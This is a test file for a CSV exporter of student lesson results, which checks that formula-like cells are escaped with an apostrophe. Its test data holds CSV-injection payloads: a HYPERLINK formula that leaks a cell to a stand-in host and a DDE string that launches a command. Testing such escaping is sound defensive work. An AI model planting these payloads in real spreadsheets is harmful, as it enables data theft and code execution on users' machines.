/*
 * Checks the CSV text of the class table in two steps. `writeCsv` is first tested on single cells,
 * for formula-like texts, quoting and plain numbers. Then two built results pass through reading,
 * `csvRecords` and `writeCsv`, and are parsed back, so the expectations name columns by their
 * headers and do not depend on column order.
 */
import { describe, expect, it } from 'vitest';
import { localIso } from '../session';
import { readClassFiles } from './collect';
import { writeCsv } from './csv';
import { readCsvRecords, readCsvTable } from './csv_reader';
import { csvRecords } from './table';
import { sessionResultFile, utf8 } from './testing';

describe('writeCsv', () => {
  // Each pair is a cell and its exact written form. A leading apostrophe keeps a spreadsheet from
  // evaluating the text; the double quotes around some cells are ordinary CSV quoting, needed for
  // a comma, a quote or a carriage return inside.
  it.each([
    ['=HYPERLINK("http://x.example/?leak="&A1,"open")', `"'=HYPERLINK(""http://x.example/?leak=""&A1,""open"")"`],
    ['+SUM(1,1)', `"'+SUM(1,1)"`],
    ["@cmd|' /C calc'!A0", `'@cmd|' /C calc'!A0`],
    ['-2+3', `'-2+3`],
    ['\t=1+1', `'\t=1+1`],
    ['\r=1+1', `"'\r=1+1"`],
    ['=1+1', `'=1+1`],
  ])('writes the formula-like cell %j as text', (cell, written) => {
    const text = writeCsv([[cell]]);
    expect(text).toBe(`\uFEFF${written}\r\n`);
    // `slice(1)` drops the byte-order mark, which is one character. The apostrophe is part of the
    // cell's data, so it is still there after parsing.
    expect(readCsvRecords(text.slice(1))[0]?.[0]).toBe(`'${cell}`);
  });

  it('keeps numbers as numbers, negative ones too, and writes a byte-order mark', () => {
    // The type decides, not the first character: the number -5 stays bare, whereas the text `-2+3`
    // above gets an apostrophe. Undefined becomes an empty field.
    expect(writeCsv([[42, -5, 0.5, true, undefined, 'a,b', 'تعادل']])).toBe('\uFEFF42,-5,0.5,true,,"a,b",تعادل\r\n');
  });
});

describe('csvRecords', () => {
  // The first result fills many columns and the second is declined; they have different students
  // and sessions, so they stay two rows, in this order.
  const rows = readClassFiles(
    [
      sessionResultFile({
        studentCode: '9B-017',
        lessonTitle: '=HYPERLINK("http://x.example","open")',
        challenges: [
          { stageId: 'stork', measure: 'seconds_held', left: 6, right: 5, best: 6 },
          { stageId: 'wall', measure: 'seconds_held', best: 42 },
        ],
        knowledge: [true, true, false, true],
        checkpoints: [6, 8],
        barrierText: '+SUM(1,1) rain',
        activeMinutes: 12.5,
      }),
      sessionResultFile({ studentCode: '9B-020', ending: 'declined' }),
    ].map((t, i) => ({ source: `f${i}`, bytes: utf8(t) })),
  ).rows;
  const table = readCsvTable(writeCsv(csvRecords(rows)));

  it('writes every challenge with its sides, the knowledge score, the checkpoints and the effort', () => {
    // 12.5 active minutes are 750 seconds, which puts the finish at 08:12:30 UTC, written in the
    // local zone by `localIso`. The checkpoint average is (6 + 8) / 2 = 7. Columns that are not
    // listed are not compared.
    expect(table[0]).toMatchObject({
      'student code': '9B-017',
      'lesson title': `'=HYPERLINK("http://x.example","open")`,
      finished: localIso(new Date(Date.UTC(2027, 2, 14, 8, 12, 30))),
      outcome: 'completed',
      'active minutes': '12.5',
      'active seconds': '750',
      'challenge 1 stage': 'stork',
      'challenge 1 measure': 'seconds_held',
      'challenge 1 left': '6',
      'challenge 1 right': '5',
      'challenge 1 best': '6',
      'challenge 2 stage': 'wall',
      'challenge 2 left': '',
      'challenge 2 best': '42',
      'knowledge correct': '3',
      'knowledge total': '4',
      'knowledge answers': 'q1=a:right; q2=a:right; q3=b:wrong; q4=a:right',
      effort: '6',
      'barrier text': "'+SUM(1,1) rain",
      checkpoints: '2',
      'checkpoint average': '7',
      copies: '1',
      flags: '',
    });
  });

  it('leaves knowledge and challenges empty for a declined session, with its reason', () => {
    // Empty cells mean "not recorded", unlike the `0` for checkpoints, which is a real count. The
    // challenge columns exist in this row although the session had no challenges, because the
    // first row needs them.
    expect(table[1]).toMatchObject({
      'student code': '9B-020',
      outcome: 'declined_safety',
      'declined reason': 'not_enough_space',
      'knowledge correct': '',
      'knowledge total': '',
      'challenge 1 best': '',
      effort: '',
      checkpoints: '0',
    });
  });
});
